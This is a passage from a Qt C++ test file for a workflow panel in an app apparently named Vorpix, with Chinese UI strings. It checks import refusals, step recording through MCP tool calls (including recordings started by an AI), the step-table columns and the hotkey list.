        QVERIFY(!page()->stepTable()->visualRect(page()->stepTable()->model()->index(0, 1)).isEmpty());
        // Two layouts of the rows in sight (a few dozen each), never the thousand rows.
        QVERIFY2(asked < WorkflowRecord::kMaxSteps / 4, qPrintable(QString::number(asked)));
    }

    void importRefusals_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("text");
        QTest::newRow("kind in capitals") << QByteArray(R"({"kind":"Vorpix.Workflow","name":"x","steps":[{"tool":"click"}]})")
                                          << "这个文件不是 Vorpix 操作流。";
        QTest::newRow("an array") << QByteArray(R"([{"kind":"vorpix.workflow"}])") << "这不是合法的 JSON:no error occurred";
        QTest::newRow("no steps") << QByteArray(R"({"kind":"vorpix.workflow","name":"x","steps":[]})")
                                  << "文件里没有可用的步骤。";
        QByteArray steps;
        for (int i = 0; i < 1001; ++i)
            steps += QByteArray(i ? "," : "") + R"({"tool":"click","args":{"x":1,"y":1}})";
        QTest::newRow("1001 steps") << QByteArray(R"({"kind":"vorpix.workflow","name":"x","steps":[)" + steps + "]}")
                                    << "这个操作流有 1001 步，超过了每条操作流最多 1000 步的上限，没有导入。";
    }
    void importRefusals()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, text);
        m_openPath = writeFile(QStringLiteral("bad.json"), bytes);
        page()->importButton()->click();
        QTRY_COMPARE(m_messages.size(), 1);
        QCOMPARE(m_messages.first().title, QStringLiteral("导入失败"));
        QCOMPARE(m_messages.first().text, text);
        QVERIFY(m_confirms.isEmpty());
        QCOMPARE(store().count(), 0);
    }

    void recordCard()
    {
        WorkflowRecorder &recorder = WorkflowRecorder::instance();
        ui::Button *record = page()->recordButton();
        QCOMPARE(record->text(), QStringLiteral("录制新操作流"));
        record->click();
        QVERIFY(recorder.isRecording());
        QCOMPARE(recorder.initiator(), WorkflowRecorder::User);
        QCOMPARE(record->text(), QStringLiteral("停止并保存 · 已记 0 步"));
        QCOMPARE(record->accessibleName(), record->text());
        QVERIFY(recorder.controlElementNames().contains(record->text()));
        QVERIFY(page()->recordHint()->text().startsWith(QStringLiteral("正在录制 —— 还没有任何一步进来。 录制记的是经 MCP")));
        recorder.noteCall(QStringLiteral("click"), {{"x", 1}, {"y", 1}}, true, QString());
        recorder.noteCall(QStringLiteral("scroll"), {}, true, QString());
        QCOMPARE(record->text(), QStringLiteral("停止并保存 · 已记 2 步"));
        QCOMPARE(page()->recordHint()->text(), QStringLiteral("正在录制 · 刚刚：scroll。右上角角标里也能随时停。"));
        // A click of the AI on the button is not a step.
        recorder.noteCall(QStringLiteral("click_text"), {{"text", record->text()}}, true, QString());
        QCOMPARE(recorder.stepCount(), 2);
        record->click();
        QVERIFY(!recorder.isRecording());
        QCOMPARE(toastBody(), QStringLiteral("已保存 · 2 步。可以在右侧改名和调整步骤。"));
        QVERIFY(page()->nameField()->text().startsWith(QStringLiteral("录制 2025-03-07")));
        QCOMPARE(page()->stepTable()->model()->rowCount(), 2);

        // An empty take explains, in bold, what gets recorded.
        record->click();
        record->click();
        QCOMPARE(m_messages.size(), 1);
        QCOMPARE(m_messages.first().title, QStringLiteral("没录到任何步骤"));
        QVERIFY(m_messages.first().rich);
        QVERIFY(m_messages.first().text.contains(QStringLiteral("<b>经 MCP 工具调用</b>")));
        QVERIFY(m_messages.first().text.contains(QStringLiteral("<br><br>")));

        // An AI's recording shows, and the button cannot end it.
        recorder.start(QStringLiteral("ai take"), WorkflowRecorder::Ai);
        recorder.noteCall(QStringLiteral("drag"), {}, true, QString());
        QCOMPARE(record->text(), QStringLiteral("AI 正在录制 · 已记 1 步"));
        QVERIFY(!record->isEnabled());
        QCOMPARE(page()->recordHint()->text(), QStringLiteral("AI 正在录制操作流 —— 录完会自动出现在左边列表里。"));
    }

    // The arguments column never shows typed or clipboard text; the target column is
    // picked by the first key that has a value.
    void stepColumns_data()
    {
        QTest::addColumn<QString>("tool");
        QTest::addColumn<QJsonObject>("args");
        QTest::addColumn<QString>("target");
        QTest::addColumn<QString>("arguments");
        const QString longLabel = QStringLiteral("A label that is longer than forty characters, whole");
        // What a step types or pastes is what it shows: the text itself.
        QTest::newRow("typed text") << "type_text" << QJsonObject{{"text", "echo workflow-step-one"}}
                                    << "echo workflow-step-one" << R"({"text":"echo workflow-step-one"})";
        QTest::newRow("clipboard") << "clipboard_set" << QJsonObject{{"text", "token"}} << "token" << R"({"text":"token"})";
        QTest::newRow("element label whole") << "click_element_by_id" << QJsonObject{{"id", "el_3"}, {"_elementName", longLabel}}
                                             << longLabel
                                             << QStringLiteral(R"({"_elementName":"%1","id":"el_3"})").arg(longLabel);
        QTest::newRow("text cut to 40") << "click_text" << QJsonObject{{"text", QString(50, u'w')}} << QString(40, u'w')
                                        << QStringLiteral(R"({"text":"%1"})").arg(QString(50, u'w'));
        QTest::newRow("point") << "click" << QJsonObject{{"x", 10}, {"y", 20}} << "(10, 20)" << R"({"x":10,"y":20})";
        QTest::newRow("x alone") << "click" << QJsonObject{{"x", 10}} << "" << R"({"x":10})";
        QTest::newRow("nothing") << "wait_for_ui_idle" << QJsonObject{} << "" << "";
    }
    void stepColumns()
    {
        QFETCH(QString, tool);
        QFETCH(QJsonObject, args);
        QFETCH(QString, target);
        QFETCH(QString, arguments);
        save(QStringLiteral("Columns"), {step(tool, args)});
        QCOMPARE(tableColumn(page()->stepTable(), 2), QStringList{target});
        QCOMPARE(tableColumn(page()->stepTable(), 3), QStringList{arguments});
    }

    void hotkeyOverview()
    {
        page()->showHotkeyList();
        QVERIFY(m_messages.last().text.startsWith(QStringLiteral("还没有操作流，自然也没有热键。")));
        save(QStringLiteral("One"), {step(QStringLiteral("click"))});
        save(QStringLiteral("Two"), {step(QStringLiteral("click"))}, QStringLiteral("Ctrl+Alt+K"));
        save(QStringLiteral("Three"), {step(QStringLiteral("click"))});
        page()->showHotkeyList();
        QCOMPARE(m_messages.last().title, QStringLiteral("全部热键"));
        QVERIFY(m_messages.last().text.startsWith(
            QStringLiteral("已绑热键 1 条：\n\nCtrl+Alt+K  ·  Two\n\n另有 2 条未绑 —— 选中它，在右侧「热键」行按下组合键。\n\n热键在全局生效")));
        QSqlQuery(QSqlDatabase::database(StorageService::dbConnectionName())).exec(QStringLiteral("UPDATE workflows SET hotkey = ''"));
        page()->showHotkeyList();
        QVERIFY(m_messages.last().text.startsWith(QStringLiteral("3 条操作流，都还没绑热键。\n\n")));
        // A key an older version kept that no global hotkey may have is not bound: the
        // list says so, and why, apart from the keys that are.
        QSqlQuery(QSqlDatabase::database(StorageService::dbConnectionName()))
            .exec(QStringLiteral("UPDATE workflows SET hotkey = CASE name WHEN 'One' THEN 'Ctrl+A' WHEN 'Two' THEN "
                                 "'Ctrl+Alt+K' ELSE '' END"));
        page()->showHotkeyList();
        const QString refused = m_messages.last().text;
        QVERIFY2(refused.startsWith(QStringLiteral("已绑热键 1 条：\n\nCtrl+Alt+K  ·  Two\n\n1 条的热键不能用作全局热键，没有绑定，"
                                                   "按下去不会回放：\n\nCtrl+A  ·  One · ")),
                 qPrintable(refused));
        QVERIFY2(refused.contains(QStringLiteral("\n\n另有 1 条未绑")), qPrintable(refused));
        // A stored hotkey shows as that key in the field.
        page()->reload();
        QSqlQuery(QSqlDatabase::database(StorageService::dbConnectionName()))
            .exec(QStringLiteral("UPDATE workflows SET hotkey = 'Ctrl+Alt+K' WHERE name = 'Three'"));
        page()->selectWorkflow(store().findByName(QStringLiteral("Three"))->id);
        QCOMPARE(page()->hotkeyField()->keys(), QKeySequence(Qt::CTRL | Qt::ALT | Qt::Key_K));
    }
};

QTEST_MAIN(TestWorkflowPanel)
#include "tst_workflowpanel.moc"
